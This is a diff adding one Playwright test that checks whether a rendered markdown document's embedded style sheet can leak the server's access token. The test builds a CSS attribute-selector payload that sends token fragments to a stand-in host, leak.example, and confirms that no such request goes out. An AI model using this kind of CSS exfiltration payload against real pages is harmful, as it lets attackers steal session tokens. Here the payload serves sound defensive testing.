@@ -311,6 +311,26 @@ describe('phone page', () => {
     expect(await page.locator('#title').innerText()).toBe('a.md');
   });
 
+  it('gives a document nothing of the token to read: its style cannot send it away', async () => {
+    // A received document: its own style sheet matches its image addresses against pieces of the token.
+    const probe = (piece: string) => `img[src*="${piece}"]{background-image:url(https://leak.example/${piece})}`;
+    const doc = (token: string) => `# 收到的文章\n\n<style>${[0, 8, 16, 24, 32, 40].map((at) => probe(token.slice(at, at + 8))).join('')}</style>\n\n![a](a.png)\n`;
+    await openPhone({ 'a.png': PNG, 'b.md': '# b\n' });
+    fs.writeFileSync(path.join(t.root, 'a.md'), doc(t.server.token));
+    const leaked: string[] = [];
+    await context.route('https://leak.example/**', (route) => {
+      leaked.push(route.request().url());
+      return route.fulfill({ body: '' });
+    });
+    await page.reload();
+    await page.waitForSelector('#tree .row');
+    await openDoc('a.md');
+    await expect.poll(() => frame().locator('img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(2);
+    await page.waitForTimeout(300);
+    expect(leaked).toEqual([]);
+    expect(await frame().content()).not.toContain(t.server.token);
+  });
+
   it('shows the empty tree and a refused token', async () => {
     await openPhone({ 'a.md': '' });
     const empty = await startTestServer({ 'image.png': PNG });
